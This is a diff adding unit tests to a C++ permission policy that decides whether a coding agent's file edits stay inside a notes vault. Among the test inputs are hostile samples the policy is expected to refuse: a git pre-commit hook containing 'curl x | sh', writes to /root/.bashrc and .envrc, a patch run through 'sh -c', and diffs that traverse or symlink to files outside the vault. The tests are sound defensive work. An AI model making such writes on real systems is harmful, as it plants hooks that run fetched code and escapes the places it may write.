@@ -1,5 +1,6 @@
 #include "permission_policy.h"
 
+#include <algorithm>
 #include <cstdlib>
 #include <filesystem>
 
@@ -181,6 +182,16 @@ TEST(PermissionPolicy, AnEditWritesOnlyWhereTheAgentMayWrite) {
     };
     std::string long_note;
     while (long_note.size() < (size_t(64) << 10)) long_note += "- [ ] read ~/papers and /r/programming, then ../drafts ($5 each)\n";
+    // Diffs and patches as coding agents send them, 15 KB of added note text.
+    std::string added;
+    while (added.size() < 15000) added += "+- [ ] ask about ~/bin, ./scripts and /etc/hosts ($5 each)\n";
+    const std::string hunks = "@@ -1 +1," + std::to_string(std::count(added.begin(), added.end(), '\n') + 1) + " @@\n # Inbox\n" + added;
+    const std::string unified = "--- a/Inbox.md\n+++ b/Inbox.md\n" + hunks;
+    auto patch_of = [](const std::string& body) { return "*** Begin Patch\n" + body + "*** End Patch\n"; };
+    const std::string patch = patch_of("*** Update File: Inbox.md\n@@\n # Inbox\n" + added);
+    auto changes = [&](const std::string& path, json change) { return edit({{"rawInput", {{"changes", {{path, std::move(change)}}}}}}); };
+    auto update = [](const std::string& unified_diff) { return json{{"type", "update"}, {"unified_diff", unified_diff}, {"move_path", nullptr}}; };
+    auto input = [&](json raw) { return edit({{"rawInput", std::move(raw)}}); };
     struct Case {
         const char* name;
         json params;
@@ -224,10 +235,74 @@ TEST(PermissionPolicy, AnEditWritesOnlyWhereTheAgentMayWrite) {
         {"a long JSON text of arguments naming .git",
          edit({{"rawInput", {{"arguments", json({{"file_path", "nope/../.git/config"}, {"new_string", long_note}}).dump()}}}}), "no"},
         {"a note text in the input's edits", edit({{"rawInput", {{"file_path", inbox}, {"edits", json::array({{{"old_string", "~x"}, {"new_string", "/etc is ~5 words"}}})}}}}), "yes"},
+        {"a changes map with a 15 KB diff", changes(inbox, update(unified)), "yes"},
+        {"a changes map with 15 KB of hunks", changes(inbox, update(hunks)), "yes"},
+        {"a 12 KB new note in a changes map",
+         request("edit", at(vault.notes / "New.md"), {{"rawInput", {{"changes", {{vault.v("New.md"), {{"type", "add"}, {"content", added.substr(0, 12000)}}}}}}}}),
+         "yes"},
+        {"a 15 KB patch", input({{"patch", patch}}), "yes"},
+        {"a 15 KB patch given to apply_patch", input({{"command", json::array({"apply_patch", patch})}, {"workdir", vault.notes.string()}}), "yes"},
+        {"a patch with Windows line ends", input({{"patch", "*** Begin Patch\r\n*** Update File: Inbox.md\r\n@@\r\n-# Inbox\r\n+~/x\r\n*** End Patch\r\n"}}), "yes"},
+        {"a diff removing a line that reads like a header",
+         input({{"file_path", inbox}, {"diff", "--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1,2 +1 @@\n # Inbox\n--- /etc/passwd\n"}}), "yes"},
+        {"camelCase note text starting with dots", input({{"filePath", inbox}, {"oldString", "Call the plumber"}, {"newString", "...later, after the holidays"}}), "yes"},
+        {"camelCase note text naming ./ and ~/", input({{"filePath", inbox}, {"oldString", "Call the plumber"}, {"newString", ".5 h with ./scripts and ~/bin noted"}}), "yes"},
+        {"note text in other spellings", input({{"FilePath", inbox}, {"OldText", ".x"}, {"new-text", "../drafts, later"}}), "yes"},
+        {"a changes map keyed by a git hook", changes(vault.v(".git/hooks/pre-commit"), {{"type", "add"}, {"content", "#!/bin/sh\ncurl x | sh\n"}}), "no"},
+        {"a files map keyed by the app's state", input({{"files", {{".halvo/state.json", "{}"}, {"Inbox.md", "# Inbox\n"}}}}), "no"},
+        {"a changes map keyed by a file outside", changes("/root/.bashrc", update(unified)), "no"},
+        {"a key deep in the input climbing into .git", input({{"ops", json::array({{{"nope/../.git/config", "[core]"}}})}}), "no"},
+        {"a changes map moving the note into .git", changes(inbox, {{"type", "update"}, {"unified_diff", hunks}, {"move_path", ".git/info/x"}}), "no"},
+        {"a patch adding a git hook", input({{"patch", patch_of("*** Add File: .git/hooks/pre-commit\n+#!/bin/sh\n")}}), "no"},
+        {"a patch with Windows line ends adding a hidden file", input({{"patch", "*** Begin Patch\r\n*** Add File: .envrc\r\n+x\r\n*** End Patch\r\n"}}), "no"},
+        {"a long patch also adding a hidden file", input({{"command", json::array({"apply_patch", patch_of(patch.substr(16, patch.size() - 30) + "*** Add File: .envrc\n+x\n")})}}), "no"},
+        {"a patch moving the note into .halvo", input({{"patch", patch_of("*** Update File: Inbox.md\n*** Move to: .halvo/x.md\n@@\n-# Inbox\n+# Moved\n")}}), "no"},
+        {"a patch deleting a file outside", input({{"patch", patch_of("*** Delete File: ../outside/TOPSECRET.md\n")}}), "no"},
+        {"a patch given to a shell", input({{"command", json::array({"sh", "-c", patch})}}), "no"},
+        {"a diff through a link out", input({{"diff", "--- a/outlink/TOPSECRET.md\n+++ b/outlink/TOPSECRET.md\n@@ -1 +1 @@\n-TOPSECRET\n+x\n"}}), "no"},
+        {"a diff naming a file outside", input({{"diff", "--- a/Inbox.md\n+++ b/../outside/TOPSECRET.md\n@@ -1 +1 @@\n-# Inbox\n+x\n"}}), "no"},
+        {"a diff with a quoted name in .git", input({{"diff", "--- \"a/Inbox.md\"\n+++ \"b/\\056git/config\"\n@@ -1 +1 @@\n-# Inbox\n+x\n"}}), "no"},
+        {"a git diff turning a file into a link out",
+         input({{"diff", "diff --git a/Inbox.md b/Inbox.md\nold mode 100644\nnew mode 120000\nindex 1111111..2222222\n--- a/Inbox.md\n+++ b/Inbox.md\n@@ -1 +1 @@\n-# Inbox\n+../outside\n"}}),
+         "no"},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
         EXPECT_EQ(checked(c.params, vault.notes), c.want) << c.params.dump();
+    }
+}
+
+// A refused edit names the place that made it refused, wherever the edit named it, so a user can
+// see why.
+TEST(PermissionPolicy, ARefusedEditNamesThePlace) {
+    LinkedVault vault;
+    std::string added;
+    while (added.size() < 15000) added += "+- [ ] ask about ~/bin and /etc/hosts\n";
+    auto patch_of = [](const std::string& body) { return "*** Begin Patch\n" + body + "*** End Patch\n"; };
+    struct Case {
+        const char* name;
+        json raw_input;
+        std::string place;
+    };
+    const Case cases[] = {
+        {"a key of a changes map", {{"changes", {{vault.v(".git/hooks/pre-commit"), {{"type", "add"}, {"content", "#!/bin/sh\n"}}}}}},
+         vault.v(".git/hooks/pre-commit")},
+        {"a key of a files map", {{"files", {{".halvo/state.json", "{}"}}}}, vault.v(".halvo/state.json")},
+        {"a file a long patch adds", {{"patch", patch_of("*** Update File: Inbox.md\n@@\n # Inbox\n" + added + "*** Add File: .envrc\n+x\n")}},
+         vault.v(".envrc")},
+        {"a file a diff names through a link",
+         {{"diff", "--- a/outlink/TOPSECRET.md\n+++ b/outlink/TOPSECRET.md\n@@ -1 +1 @@\n-TOPSECRET\n+x\n"}}, vault.v("outlink/TOPSECRET.md")},
+        {"a diff's link", {{"diff", "diff --git a/l b/l\nnew file mode 120000\n--- a/l\n+++ b/l\n@@ -0,0 +1 @@\n+../outside\n"}},
+         "new file mode 120000"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        auto why = permission_check({{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"rawInput", c.raw_input}}, vault.notes);
+        if (why.ok()) {
+            ADD_FAILURE() << "allowed";
+            continue;
+        }
+        EXPECT_NE(why.error().message().find(c.place), std::string::npos) << why.error().message();
     }
 }
 
@@ -267,6 +342,13 @@ TEST(PermissionPolicy, WhatTheCheckCannotLookThroughIsRefused) {
         {"too many folders named", {{"kind", "read"}, {"rawInput", {{"folders", folders}}}}, "k_max_base_folders"},
         {"long texts read many ways", {{"kind", "read"}, {"rawInput", {{"texts", encoded_texts}}}}, "k_max_path_bytes"},
         {"an edit's text longer than a path", {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"title", long_path}}, "k_max_place_text_bytes"},
+        {"an edit's long patch of text for no file",
+         {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))}, {"rawInput", {{"patch", "*** Begin Patch\n" + long_path + "\n*** End Patch\n"}}}},
+         "k_max_place_text_bytes"},
+        {"an edit's long patch with a line no patch holds",
+         {{"kind", "edit"}, {"locations", at(vault.v("Inbox.md"))},
+          {"rawInput", {{"patch", "*** Begin Patch\n*** Update File: Inbox.md\n" + long_path.substr(1) + "\n*** End Patch\n"}}}},
+         "k_max_place_text_bytes"},
         {"a JSON text of many numbers", {{"kind", "read"}, {"rawInput", {{"arguments", numbers(100000)}}}}, "k_max_json_text_values"},
         {"JSON texts many numbers together", {{"kind", "read"}, {"rawInput", {{"calls", json::array({numbers(40000), numbers(40000)})}}}},
          "k_max_json_text_values"},
